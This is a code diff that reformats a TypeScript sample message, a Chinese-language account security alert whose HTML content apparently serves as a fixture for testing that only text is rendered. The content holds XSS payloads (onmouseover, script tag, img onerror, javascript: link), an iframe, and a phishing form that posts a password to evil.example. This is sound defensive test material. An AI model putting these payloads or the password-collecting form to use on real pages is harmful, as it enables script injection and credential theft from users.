@@ -43,11 +43,12 @@ const SAMPLES: SampleMessage[] = [
     classify: 1,
     title: '账号安全提醒',
     // Copied from an e-mail template: only its text may reach the screen.
-    content: '<p onmouseover="window.__hostile = \'hover\'">您的账号于今日在新设备上登录，如非本人操作，请及时修改密码。</p>'
-      + '<script>window.__hostile = \'script\'</script><img src="/power/files/missing" onerror="window.__hostile = \'onerror\'">'
-      + '<p><a href="javascript:window.__hostile = \'link\'">立即修改密码</a></p>'
-      + '<form action="https://evil.example/collect"><input name="password" placeholder="请输入原密码"><button>确认</button></form>'
-      + '<iframe src="https://evil.example/frame"></iframe>',
+    content:
+      '<p onmouseover="window.__hostile = \'hover\'">您的账号于今日在新设备上登录，如非本人操作，请及时修改密码。</p>' +
+      '<script>window.__hostile = \'script\'</script><img src="/power/files/missing" onerror="window.__hostile = \'onerror\'">' +
+      '<p><a href="javascript:window.__hostile = \'link\'">立即修改密码</a></p>' +
+      '<form action="https://evil.example/collect"><input name="password" placeholder="请输入原密码"><button>确认</button></form>' +
+      '<iframe src="https://evil.example/frame"></iframe>',
     minutesAgo: 15,
     read: false,
   },
